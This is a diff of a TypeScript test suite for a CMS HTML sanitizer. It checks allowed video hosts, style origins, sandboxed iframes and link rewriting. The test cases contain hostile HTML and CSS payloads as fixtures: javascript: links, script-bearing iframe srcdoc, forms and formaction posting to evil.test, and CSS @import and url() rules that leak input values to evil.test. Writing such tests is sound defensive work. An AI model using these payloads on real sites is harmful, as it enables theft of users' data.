@@ -1,11 +1,18 @@
 import {
   CONTENT_LINK_ATTRIBUTE,
+  ContentHtmlPolicy,
   DYNAMIC_MENU_ATTRIBUTE,
+  EMBED_SANDBOX,
+  firstSafeStyleElement,
   prepareBuilderHtml,
   sanitizeContentHtml,
 } from './content-html';
 
-const clean = (html: string) => sanitizeContentHtml(html, document);
+const policy: ContentHtmlPolicy = {
+  videoHosts: ['www.youtube.com', 'player.vimeo.com'],
+  styleOrigins: [document.location.origin, 'https://cms.test'],
+};
+const clean = (html: string) => sanitizeContentHtml(html, document, policy);
 
 describe('sanitizeContentHtml', () => {
   it.each([
@@ -14,14 +21,14 @@ describe('sanitizeContentHtml', () => {
     ['a javascript: link', '<a href="javascript:steal()">Go</a>', '<a>Go</a>'],
     [
       'an inline iframe document',
-      '<iframe srcdoc="<script>steal()</script>" src="https://video.test/1"></iframe>',
-      '<iframe src="https://video.test/1"></iframe>',
+      '<iframe srcdoc="<script>steal()</script>" src="https://www.youtube.com/embed/1"></iframe>',
+      `<iframe src="https://www.youtube.com/embed/1" sandbox="${EMBED_SANDBOX}"></iframe>`,
     ],
     ['a script URL hidden with a tab', '<a href="java&#9;script:steal()">x</a>', '<a>x</a>'],
     [
       'a page-function call with more code after it',
-      `<button onclick="emitCustomLink('/menu');steal()">x</button>`,
-      '<button>x</button>',
+      `<a href="#" onclick="emitCustomLink('/menu');steal()">x</a>`,
+      '<a href="#">x</a>',
     ],
     [
       'the home widgets as custom elements',
@@ -37,20 +44,107 @@ describe('sanitizeContentHtml', () => {
     expect(clean(input)).toBe(expected);
   });
 
+  it.each([
+    [
+      'a form posting elsewhere',
+      '<form action="https://evil.test/grab" method="post"><p>Card</p><input name="card"><button>Send</button></form>',
+      '<p>Card</p>Send',
+    ],
+    ['a lone button', '<button formaction="https://evil.test" type="submit">Win</button>', 'Win'],
+    [
+      'select and text areas',
+      '<select name="x"><option>One</option></select><textarea>Note</textarea>',
+      'OneNote',
+    ],
+    [
+      'a formaction on any element',
+      '<a formaction="https://evil.test" href="/a">a</a>',
+      '<a href="/a">a</a>',
+    ],
+    [
+      'a style sheet with @import',
+      '<style>@import "https://evil.test/x.css";</style><p>a</p>',
+      '<p>a</p>',
+    ],
+    ['an escaped @import', '<style>@\\69mport url(/x.css);</style><p>a</p>', '<p>a</p>'],
+    [
+      'a style sheet loading from another origin',
+      '<style>input[value^="a"]{background:url(https://evil.test/a)}</style><p>a</p>',
+      '<p>a</p>',
+    ],
+    [
+      'an off-origin url hidden in an escape',
+      '<style>.a{background:\\75 rl(//evil.test/a)}</style><p>a</p>',
+      '<p>a</p>',
+    ],
+    [
+      'an off-origin image-set string',
+      `<style>.a{background:image-set("https://evil.test/a.png" 1x)}</style><p>a</p>`,
+      '<p>a</p>',
+    ],
+    [
+      'a style sheet using its own and the content back end origins',
+      `<style>.a{background:url('/img/a.png')}.b{background:url(https://cms.test/assets/b.png)}.c{content:"a: b"}</style>`,
+      `<style>.a{background:url('/img/a.png')}.b{background:url(https://cms.test/assets/b.png)}.c{content:"a: b"}</style>`,
+    ],
+    [
+      'an iframe from a host off the list',
+      '<iframe src="https://evil.test/embed"></iframe><p>a</p>',
+      '<p>a</p>',
+    ],
+    [
+      'an allowed video host over plain http',
+      '<iframe src="http://www.youtube.com/embed/1"></iframe>',
+      '',
+    ],
+    [
+      'an allowed player with its own looser sandbox',
+      '<iframe src="https://player.vimeo.com/video/2" sandbox="allow-top-navigation allow-scripts"></iframe>',
+      `<iframe src="https://player.vimeo.com/video/2" sandbox="${EMBED_SANDBOX}"></iframe>`,
+    ],
+    [
+      'a link to a new window',
+      '<a href="https://partner.test" target="_blank">Partner</a>',
+      '<a href="https://partner.test" target="_blank" rel="noopener noreferrer">Partner</a>',
+    ],
+    [
+      'a link to a new window that asks for the opener',
+      '<a href="https://partner.test" target="_blank" rel="opener">Partner</a>',
+      '<a href="https://partner.test" target="_blank" rel="noopener noreferrer">Partner</a>',
+    ],
+  ])('removes or disarms %s', (_case, input, expected) => {
+    expect(clean(input)).toBe(expected);
+  });
+
+  it('keeps only a style sheet that stays on allowed origins when moving it to the head', () => {
+    const page = (css: string) =>
+      `<html><head><style>${css}</style></head><body><p>a</p></body></html>`;
+    expect(firstSafeStyleElement(page('.a{color:red}'), document, policy)?.textContent).toBe(
+      '.a{color:red}',
+    );
+    expect(firstSafeStyleElement(page('@import url(/x.css);'), document, policy)).toBeNull();
+    expect(
+      firstSafeStyleElement(page('.a{background:url(https://evil.test/a)}'), document, policy),
+    ).toBeNull();
+  });
+
   it('turns page-function calls into attributes the click handler reads', () => {
     const html = clean(
       `<a href="#" onclick="emitCustomLink('/locations')">Find us</a>` +
-        `<button onclick="emitDynamicMenuLink(); return false;">Menu</button>` +
+        `<button class="cta" onclick="emitDynamicMenuLink(); return false;">Menu <b>now</b></button>` +
         `<a href="javascript:emitCustomLink('//evil.test')">Away</a>`,
     );
     const template = document.createElement('template');
     template.innerHTML = html;
-    const [findUs, away] = Array.from(template.content.querySelectorAll('a'));
+    const [findUs, away] = Array.from(template.content.querySelectorAll('a:not([role])'));
     expect(findUs.getAttribute(CONTENT_LINK_ATTRIBUTE)).toBe('/locations');
     expect(findUs.hasAttribute('onclick')).toBe(false);
-    expect(template.content.querySelector('button')?.hasAttribute(DYNAMIC_MENU_ATTRIBUTE)).toBe(
-      true,
+    // Buttons are not kept, so a page-function button becomes a link with its content.
+    const menu = template.content.querySelector(`[${DYNAMIC_MENU_ATTRIBUTE}]`);
+    expect(menu?.outerHTML).toBe(
+      `<a href="#" role="button" class="cta" ${DYNAMIC_MENU_ATTRIBUTE}="">Menu <b>now</b></a>`,
     );
+    expect(template.content.querySelector('button')).toBeNull();
     // A protocol-relative address is not a route inside the app.
     expect(away.hasAttribute(CONTENT_LINK_ATTRIBUTE)).toBe(false);
     expect(away.hasAttribute('href')).toBe(false);
